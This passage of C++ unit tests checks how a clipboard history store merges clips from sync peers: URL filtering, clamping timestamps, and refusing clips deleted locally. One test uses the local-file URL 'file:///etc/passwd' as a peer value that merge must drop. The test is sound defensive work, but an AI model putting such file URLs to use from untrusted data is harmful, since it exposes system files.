    EXPECT_FALSE(ok(store->merge(image, {plain}, kNow)));
    EXPECT_EQ(ok(store->item(*known.id)), known);
}

// Each shared case pairs a URL with whether merge keeps it. The plain text is always kept, and
// byteSize counts only what was kept: 8 for "the text", plus the URL's length when the URL stays.
TEST_P(HistoryStoreTest, AMergeKeepsAPeersURLOnlyWhenItIsOneWebURLAndKeepsTheTextEither) {
    for (const PeerURLCase& c : peerURLCases()) {
        SCOPED_TRACE(c.url.toPercentEncoding().toStdString());
        // The hex of the URL gives each case its own hash, so every case inserts a new entry.
        const QString hash = QString::fromLatin1(c.url.toHex());
        const SyncClip clip{
            hash,
            at(5),
            QStringLiteral("text"),
            "Shown",
            QString(),
            QStringLiteral("the text"),
            false,
            std::nullopt,
            {{PasteboardTypes::plainText, 0, "the text"}, {PasteboardTypes::url, 0, c.url}}};
        const SyncEntry entry = Sync::clipItem(clip);
        EXPECT_TRUE(ok(store->merge(entry.item, entry.blobs, kNow)));
        const std::optional<ClipItem> stored = ok(store->item(*ok(store->recent(1)).first().id));
        ASSERT_TRUE(stored);
        EXPECT_EQ(stored->hash, hash);
        EXPECT_EQ(stored->text, QStringLiteral("the text"));
        QList<ContentBlob> expected{ContentBlob(PasteboardTypes::plainText, "the text")};
        if (c.keptByMerge) {
            expected.append(ContentBlob(PasteboardTypes::url, c.url));
        }
        EXPECT_EQ(ok(store->contents(*stored->id)), expected);
        EXPECT_EQ(stored->byteSize, expected.size() == 1 ? 8 : 8 + c.url.size());
    }
    // A clip whose only other representation is a refused URL still comes without it; one
    // with nothing else left is not merged.
    const SyncClip urlOnly{QStringLiteral("url only"),
                           at(6),
                           QStringLiteral("text"),
                           "Shown",
                           QString(),
                           std::nullopt,
                           false,
                           std::nullopt,
                           {{PasteboardTypes::url, 0, "file:///etc/passwd"}}};
    const SyncEntry entry = Sync::clipItem(urlOnly);
    EXPECT_FALSE(ok(store->merge(entry.item, entry.blobs, kNow)));
    EXPECT_NE(ok(store->recent(1)).first().hash, QStringLiteral("url only"));
}

// merge clamps peer times to the clock it is given: a clip dated after kNow is stored with both
// times equal to kNow.
TEST_P(HistoryStoreTest, AMergedClipIsNeverLaterThanNow) {
    ClipItem future = textClip("future", at(kNow.toSecsSinceEpoch() * 2));
    EXPECT_TRUE(ok(store->merge(future, plainText(QStringLiteral("x")), kNow)));
    const ClipItem stored = ok(store->recent(1)).first();
    EXPECT_EQ(stored.createdAt, kNow);
    EXPECT_EQ(stored.lastUsedAt, kNow);

    const ClipItem known = recorded(*store, textClip("known", at(1)));
    // A known hash moves to kNow once; the repeat is no longer later than the stored time, so it
    // returns false.
    EXPECT_TRUE(ok(store->merge(textClip("known", at(1'000'000'000)), {}, kNow)));
    EXPECT_EQ(ok(store->item(*known.id))->createdAt, kNow);
    EXPECT_FALSE(ok(store->merge(textClip("known", at(1'000'000'000)), {}, kNow)));
}

// Removing, retention and clearing each record that a hash was deleted. A peer clip created before
// the deletion is refused, and one created afterwards comes back. The merge clock is placed 60 s
// past afterDeletion so those times are not clamped back.
TEST_P(HistoryStoreTest, ADeletedClipComesBackOnlyWhenThePeersIsNewerThanTheDeletion) {
    const QDateTime now = QDateTime::currentDateTimeUtc();
    const QDateTime beforeDeletion = now.addSecs(-60);
    const QDateTime afterDeletion = now.addSecs(60);
    const auto peerClip = [&](const char* hash, const QDateTime& createdAt) {
        return store->merge(textClip(QString::fromLatin1(hash), createdAt),
                            plainText(QStringLiteral("x")), afterDeletion.addSecs(60));
    };
    const ClipItem removed = recorded(*store, textClip("removed", beforeDeletion));
    const ClipItem cleared = recorded(*store, textClip("cleared", beforeDeletion));
    const ClipItem pinned = recorded(*store, textClip("pinned", beforeDeletion));
    const ClipItem old = recorded(*store, textClip("old", at(0)));
    ok(store->setPinned(*pinned.id, true));
    ok(store->remove(*removed.id));
    // cleared and old are the unpinned entries left; a count of 1 keeps cleared, the newer one,
    // and deletes old.
    EXPECT_EQ(ok(store->applyRetention(RetentionPolicy{1, std::nullopt}, now)), 1);  // "old"
    ok(store->clear(true));
    EXPECT_EQ(hashes(ok(store->allItems())), QStringList{"pinned"});

    for (const char* hash : {"removed", "cleared", "old"}) {
        SCOPED_TRACE(hash);
        EXPECT_FALSE(ok(peerClip(hash, beforeDeletion)));
        EXPECT_EQ(hashes(ok(store->allItems())), QStringList{"pinned"});
    }
    // A hash never stored here is not affected and is inserted.
    EXPECT_TRUE(ok(peerClip("never-here", beforeDeletion)));
    for (const char* hash : {"removed", "cleared", "old"}) {
        SCOPED_TRACE(hash);
        EXPECT_TRUE(ok(peerClip(hash, afterDeletion)));  // copied again on the peer since
    }
    // pinned, never-here and the three returned hashes give five entries.
    EXPECT_EQ(ok(store->count()), 5);

    // Clearing everything now deletes pinned as well, so its earlier-dated peer copy is refused
    // too.
    ok(store->clear(false));
    EXPECT_FALSE(ok(peerClip("pinned", beforeDeletion)));
}
